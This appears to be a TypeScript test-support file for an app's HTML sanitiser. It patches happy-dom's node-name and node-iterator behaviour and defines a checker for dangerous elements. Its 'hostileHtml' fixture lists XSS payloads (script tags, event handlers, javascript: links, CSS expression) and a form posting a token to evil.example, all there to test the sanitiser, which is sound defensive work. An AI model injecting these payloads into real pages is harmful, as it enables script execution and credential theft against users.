// Test support for server HTML, never imported by the app.
//
// happy-dom walks a tree in two ways the sanitiser cannot live with, where every browser does what
// the DOM standard says: the node name read through Node.prototype is empty for every element, and
// a node iterator whose current node is removed stops instead of going on from where that node
// stood. (Left as it is, the sanitiser finds itself broken and shows server HTML as plain text.)
// This puts both right in the test DOM, so that the sanitiser's tests, and any screen test that
// renders server HTML, see what a phone's web view does.

type Getter = (this: Node) => unknown

function ownGetter(proto: object | null, name: string): Getter | undefined {
  for (let p = proto; p && p !== Node.prototype; p = Object.getPrototypeOf(p) as object | null) {
    const getter = Object.getOwnPropertyDescriptor(p, name)?.get
    if (getter) return getter as Getter
  }
  return undefined
}

/** the node after `node` in tree order within `root`, descending into children first */
function following(node: Node, root: Node, descend = true): Node | null {
  if (descend && node.firstChild) return node.firstChild
  for (let n: Node | null = node; n && n !== root; n = n.parentNode) {
    if (n.nextSibling) return n.nextSibling
  }
  return null
}

/**
 * the node before `node` in tree order: the deepest last descendant of its previous sibling, or its
 * parent
 */
function preceding(node: Node): Node | null {
  let n = node.previousSibling
  if (!n) return node.parentNode
  while (n.lastChild) n = n.lastChild
  return n
}

function inside(node: Node, root: Node): boolean {
  return node === root || root.contains(node)
}

const SHOW: Record<number, number> = {
  1: 0x1,
  3: 0x4,
  4: 0x8,
  7: 0x40,
  8: 0x80,
  9: 0x100,
  11: 0x400,
}

class StandardIterator {
  private reference: Node | null = null
  /** where the reference stood when it was handed out, for when it has been taken out since */
  private before: Node | null = null

  constructor(
    readonly root: Node,
    readonly whatToShow: number,
    readonly filter: NodeFilter | null,
  ) {}

  private accepts(node: Node): boolean {
    if (!((SHOW[node.nodeType] ?? 0) & this.whatToShow)) return false
    if (!this.filter) return true
    const verdict =
      typeof this.filter === 'function' ? this.filter(node) : this.filter.acceptNode(node)
    return verdict === 1
  }

  nextNode(): Node | null {
    let next: Node | null
    if (!this.reference) next = this.root
    else if (inside(this.reference, this.root)) next = following(this.reference, this.root)
    else if (this.before && inside(this.before, this.root))
      next = this.before === this.root ? this.root.firstChild : following(this.before, this.root)
    else next = null
    while (next && !this.accepts(next)) next = following(next, this.root)
    if (next) {
      this.reference = next
      this.before = next === this.root ? null : preceding(next)
    }
    return next
  }

  previousNode(): Node | null {
    throw new Error('not needed by the sanitiser')
  }

  detach(): void {}
}

let uninstall: (() => void) | undefined

/**
 * A test that renders server HTML turns this on (before each of its tests: the setup turns it off after
 * each); it is not on for every test, as the map library's drag handling does not live with it.
 */
export function useStandardTreeWalking(on: boolean): void {
  if (on && !uninstall) uninstall = installStandardTreeWalking()
  if (!on && uninstall) {
    uninstall()
    uninstall = undefined
  }
}

/** puts both right until the returned function puts happy-dom back as it was */
function installStandardTreeWalking(): () => void {
  const nodeName = Object.getOwnPropertyDescriptor(Node.prototype, 'nodeName')
  const base = nodeName?.get as Getter
  Object.defineProperty(Node.prototype, 'nodeName', {
    configurable: true,
    get(this: Node) {
      return (ownGetter(Object.getPrototypeOf(this) as object, 'nodeName') ?? base).call(this)
    },
  })
  // the document's own class, which is not the global Document in happy-dom
  let owner = Object.getPrototypeOf(document) as object | null
  while (owner && !Object.hasOwn(owner, 'createNodeIterator'))
    owner = Object.getPrototypeOf(owner) as object | null
  const host = owner ?? Document.prototype
  const iterator = Object.getOwnPropertyDescriptor(host, 'createNodeIterator')
  Object.defineProperty(host, 'createNodeIterator', {
    configurable: true,
    writable: true,
    value(root: Node, whatToShow = 0xffffffff, filter: NodeFilter | null = null) {
      return new StandardIterator(root, whatToShow, filter)
    },
  })
  return () => {
    if (nodeName) Object.defineProperty(Node.prototype, 'nodeName', nodeName)
    if (iterator) Object.defineProperty(host, 'createNodeIterator', iterator)
  }
}

/**
 * server HTML that tries every way of running, leaving or disguising itself; nothing of it may work
 */
export const hostileHtml = [
  '<h3>活动规则</h3>',
  '<script>window.__hostileRan = "script"</script>',
  '<img src="x" onerror="window.__hostileRan = \'onerror\'">',
  '<a href="javascript:window.__hostileRan = \'link\'">点我领取</a>',
  '<a href=" JaVaScRiPt:alert(1)">变体链接</a>',
  '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<form action="https://evil.example/steal"><input name="token"><button>提交</button></form>',
  '<p style="width: expression(alert(1)); color: red; background: url(javascript:alert(1))">样式</p>',
  '<p style="position: fixed; top: 0; z-index: 9999">盖住页面</p>',
  '<svg onload="window.__hostileRan = \'svg\'"><circle r="1"></circle></svg>',
  '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
  '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.example/s.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
  '<div id="containerId" class="van-overlay" name="location">伪装</div>',
  '<a href="https://rules.example.com/more" onclick="window.__hostileRan = \'click\'">正常链接</a>',
  '<img src="https://oss.example.com/pic.png" onload="window.__hostileRan = \'load\'">',
].join('')

/** what in this tree could run, load a frame, post a form or open a non-http(s) address */
export function dangers(root: Element): string[] {
  const found: string[] = []
  const forbidden =
    'script, iframe, frame, object, embed, form, input, button, svg, math, style, link, meta, base'
  for (const el of root.querySelectorAll(forbidden)) found.push(`<${el.nodeName.toLowerCase()}>`)
  for (const el of [root, ...root.querySelectorAll('*')]) {
    for (const attr of [...el.attributes]) {
      const value = attr.value.trim().toLowerCase()
      if (attr.name.startsWith('on')) found.push(`${attr.name} on <${el.nodeName.toLowerCase()}>`)
      if ((attr.name === 'href' || attr.name === 'src') && !/^(https?:|data:image\/)/.test(value))
        found.push(`${attr.name}="${attr.value}"`)
      if (attr.name === 'style' && /expression|url\(|javascript|position/.test(value))
        found.push(`style="${attr.value}"`)
    }
  }
  return found
}
